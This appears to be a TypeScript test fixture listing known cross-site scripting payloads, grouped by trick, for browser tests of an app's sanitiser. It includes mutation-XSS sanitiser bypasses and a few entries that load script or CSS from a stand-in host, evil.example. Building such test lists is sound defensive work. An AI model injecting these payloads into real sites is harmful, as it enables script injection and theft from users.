/**
 * Known script-injection payloads for every place that shows markup or text from a server. Each
 * calls `alert(1)` (or navigates to a script) when it gets through, so that a browser test can
 * watch for dialogs; `family` groups them by trick.
 */
export interface XssPayload {
  /**
   * A readable label saying what sets this entry apart from its neighbours, handy as the title of
   * a generated test case. The names in the list differ from one another at present, but the type
   * does not enforce it, so a new entry needs a name of its own if failures are to be told apart.
   */
  readonly name: string;
  /**
   * A closed set: a new trick needs its name added here first, or the list below no longer
   * type-checks. The choice follows the way the payload gets in, not the elements it contains. The
   * "data: picture" entry holds an svg with a load handler, yet counts as "url" because the
   * handler travels inside the address of the picture; the iframe in "svg foreignObject iframe"
   * counts as "svg-math" because the svg carries it.
   */
  readonly family:
    'script' | 'handler' | 'url' | 'svg-math' | 'mutation' | 'frame' | 'form' | 'css' | 'markup';
  readonly html: string;
}

/**
 * A missing dialog is not enough to pass every entry. Browsers do not run a script element
 * inserted through innerHTML, the click and mouse-over handlers wait for the user, and the overlay
 * or the style that hides the body never opens a dialog; for these the resulting markup has to be
 * checked too. The mutation entries depend on parsing twice: in the noscript one the img is only
 * title text while scripting is off, but with scripting on the first `</noscript>` ends the
 * element and the img becomes real. The list is read-only to the type checker, not frozen at run
 * time.
 */
export const XSS_PAYLOADS: readonly XssPayload[] = [
  // Script elements
  { name: 'script element', family: 'script', html: '<script>alert(1)</script>' },
  { name: 'script with src', family: 'script', html: '<script src="https://evil.example/x.js"></script>' },
  { name: 'script in upper case', family: 'script', html: '<SCRIPT>alert(1)</SCRIPT>' },
  { name: 'script broken by a null', family: 'script', html: '<scr\u0000ipt>alert(1)</scr\u0000ipt>' },
  {
    name: 'script inside a template',
    family: 'script',
    html: '<template><script>alert(1)</script></template>',
  },
  // Event handlers
  { name: 'img onerror', family: 'handler', html: '<img src=x onerror=alert(1)>' },
  {
    name: 'img onerror eval of src',
    family: 'handler',
    html: '<img src=x:alert(alt) onerror=eval(src) alt=0>',
  },
  { name: 'body onload', family: 'handler', html: '<body onload=alert(1)>' },
  {
    name: 'details ontoggle',
    family: 'handler',
    html: '<details open ontoggle=alert(1)><summary>x</summary></details>',
  },
  { name: 'input autofocus onfocus', family: 'handler', html: '<input autofocus onfocus=alert(1)>' },
  { name: 'video source onerror', family: 'handler', html: '<video><source onerror=alert(1)></video>' },
  {
    name: 'unknown element onclick',
    family: 'handler',
    html: '<xss onclick=alert(1) style="display:block">klick</xss>',
  },
  { name: 'paragraph onmouseover', family: 'handler', html: '<p onmouseover="alert(1)">Text</p>' },
  { name: 'marquee onstart', family: 'handler', html: '<marquee onstart=alert(1)>x</marquee>' },
  { name: 'attribute break-out', family: 'handler', html: '"><img src=x onerror=alert(1)>' },
  // URLs
  { name: 'javascript: link', family: 'url', html: '<a href="javascript:alert(1)">Angebot</a>' },
  { name: 'javascript: in mixed case', family: 'url', html: '<a href="JaVaScRiPt:alert(1)">x</a>' },
  { name: 'javascript: with entity', family: 'url', html: '<a href="&#106;avascript:alert(1)">x</a>' },
  { name: 'javascript: with a tab', family: 'url', html: '<a href="jav&#x09;ascript:alert(1)">x</a>' },
  { name: 'javascript: after spaces', family: 'url', html: '<a href="   javascript:alert(1)">x</a>' },
  { name: 'vbscript: link', family: 'url', html: '<a href="vbscript:msgbox(1)">x</a>' },
  {
    name: 'data: HTML link',
    family: 'url',
    html: '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">x</a>',
  },
  { name: 'data: picture', family: 'url', html: '<img src="data:image/svg+xml,<svg onload=alert(1)>">' },
  {
    name: 'meta refresh',
    family: 'url',
    html: '<meta http-equiv="refresh" content="0;url=javascript:alert(1)">',
  },
  { name: 'base href', family: 'url', html: '<base href="javascript:alert(1)//"><a href="x">x</a>' },
  // SVG and MathML
  { name: 'svg onload', family: 'svg-math', html: '<svg onload=alert(1)>' },
  { name: 'script in svg', family: 'svg-math', html: '<svg><script>alert(1)</script></svg>' },
  {
    name: 'svg animate onbegin',
    family: 'svg-math',
    html: '<svg><animate onbegin=alert(1) attributeName=x dur=1s></svg>',
  },
  {
    name: 'svg link xlink:href',
    family: 'svg-math',
    html: '<svg><a xlink:href="javascript:alert(1)"><text x="20" y="20">x</text></a></svg>',
  },
  { name: 'math href', family: 'svg-math', html: '<math href="javascript:alert(1)">x</math>' },
  {
    name: 'svg foreignObject iframe',
    family: 'svg-math',
    html: '<svg><foreignObject><iframe srcdoc="&lt;script&gt;alert(1)&lt;/script&gt;"></iframe></foreignObject></svg>',
  },
  // Mutation XSS: markup that changes meaning when the sanitised result is parsed again
  {
    name: 'mathml mglyph style',
    family: 'mutation',
    html: '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)></style></mglyph></table></mtext></math>',
  },
  {
    name: 'svg p style break-out',
    family: 'mutation',
    html: '<svg></p><style><a id="</style><img src=1 onerror=alert(1)>">',
  },
  {
    name: 'mathml textarea break-out',
    family: 'mutation',
    html: '<math><mi><mglyph><svg><mtext><textarea><path id="</textarea><img onerror=alert(1) src=1>">',
  },
  {
    name: 'noscript title break-out',
    family: 'mutation',
    html: '<noscript><p title="</noscript><img src=x onerror=alert(1)>"></noscript>',
  },
  {
    name: 'form nesting',
    family: 'mutation',
    html: '<form><math><mtext></form><form><mglyph><style></math><img src onerror=alert(1)>',
  },
  // Frames and plug-ins
  { name: 'iframe javascript:', family: 'frame', html: '<iframe src="javascript:alert(1)"></iframe>' },
  { name: 'iframe srcdoc', family: 'frame', html: '<iframe srcdoc="<script>alert(1)</script>"></iframe>' },
  {
    name: 'iframe data:',
    family: 'frame',
    html: '<iframe src="data:text/html,<script>alert(1)</script>"></iframe>',
  },
  { name: 'object data', family: 'frame', html: '<object data="javascript:alert(1)"></object>' },
  { name: 'embed src', family: 'frame', html: '<embed src="javascript:alert(1)">' },
  // Forms
  {
    name: 'form action',
    family: 'form',
    html: '<form action="javascript:alert(1)"><input type=submit></form>',
  },
  {
    name: 'button formaction',
    family: 'form',
    html: '<form><button formaction="javascript:alert(1)">Senden</button></form>',
  },
  {
    name: 'button of a form elsewhere',
    family: 'form',
    html: '<form id="f"></form><button form="f" formaction="javascript:alert(1)">X</button>',
  },
  // CSS
  {
    name: 'overlay over the whole page',
    family: 'css',
    html: '<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999;background:red">Sie haben gewonnen</div>',
  },
  { name: 'style element hiding the app', family: 'css', html: '<style>body{display:none}</style>' },
  {
    name: 'style element with an import',
    family: 'css',
    html: '<style>@import "https://evil.example/x.css";</style>',
  },
  {
    name: 'url javascript: in a style',
    family: 'css',
    html: '<div style="background-image:url(javascript:alert(1))">x</div>',
  },
  { name: 'css expression', family: 'css', html: '<img src="x" style="width:expression(alert(1))">' },
  {
    name: 'stylesheet link',
    family: 'css',
    html: '<link rel=stylesheet href="data:text/css,body{display:none}">',
  },
  {
    name: 'class of the app covering the page',
    family: 'css',
    html: '<div class="ion-page" style="z-index:100000">Fake</div>',
  },
  // Markup that is not a script but still dangerous
  {
    name: 'link that targets the app window',
    family: 'markup',
    html: '<a href="https://evil.example" target="_top">x</a>',
  },
];
